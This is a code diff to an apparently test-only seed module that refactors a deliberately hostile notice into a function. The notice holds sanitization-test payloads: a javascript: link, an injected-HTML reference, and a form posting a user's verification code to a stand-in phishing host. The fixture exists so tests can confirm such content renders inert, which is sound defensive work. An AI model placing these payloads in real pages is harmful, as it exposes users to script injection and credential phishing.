@@ -41,14 +41,19 @@ export function addContentPictures(add: (path: string, w: number, h: number, a: 
 }
 
 /**
- * A notice that tries everything at once: markup in its title, a script, an
- * event handler, a `javascript:` link and a form. Shown, it must stay inert.
+ * A notice that tries everything at once: a script, an event handler, a
+ * `javascript:` link and a form (and markup in its title). Shown, it must
+ * stay inert. A function, since the seed module is still loading when this
+ * one is.
  */
-const HOSTILE_NOTICE_HTML =
-  '<p>近期有不法分子冒充平台客服，以“账户异常”为由索要验证码，请提高警惕。</p>' +
-  UNSAFE_HTML +
-  '<p><a href="javascript:window.__fixtureLinkRan = true">点击领取补偿</a></p>' +
-  '<form action="https://phish.example/collect"><input name="code" value="验证码"></form>';
+function hostileNoticeHtml(): string {
+  return (
+    '<p>近期有不法分子冒充平台客服，以“账户异常”为由索要验证码，请提高警惕。</p>' +
+    UNSAFE_HTML +
+    '<p><a href="javascript:window.__fixtureLinkRan = true">点击领取补偿</a></p>' +
+    '<form action="https://phish.example/collect"><input name="code" value="验证码"></form>'
+  );
+}
 
 function menuRecord(i: number, name: string | null, url: string | null | undefined): Row {
   const row: Row = {
@@ -92,7 +97,7 @@ export function contentSeed(now: Date) {
   const activityNotices: Row[] = [
     notice(301, '五一拼团狂欢，连续拼团送好礼，活动期间每日签到再领额外奖励', 'upload/notice/activity1.png', '<p>活动期间连续拼团满 7 天，额外奖励 50 YRL。</p>', t(-1 * DAY)),
     notice(302, '邀请好友注册，双方各得兑换券', 'upload/notice/activity2.png', '<p>每成功邀请一位有效会员，双方各得 20 张商品兑换券。</p>', t(-4 * DAY)),
-    notice(303, '警惕冒充客服<b>诈骗</b>', 'upload/notice/activity3.png', HOSTILE_NOTICE_HTML, t(-5 * DAY)),
+    notice(303, '警惕冒充客服<b>诈骗</b>', 'upload/notice/activity3.png', hostileNoticeHtml(), t(-5 * DAY)),
     notice(304, '生态树兑换限时九折', 'upload/notice/activity4.png', '<p>本周内兑换任意生态树享九折优惠。</p>', t(-6 * DAY)),
     { id: 305, Title: '商学院新手课程上线', Pic: null, Content: '<p>新手课程帮助您快速了解平台玩法。</p>', CreateDate: t(-12 * DAY) },
   ];
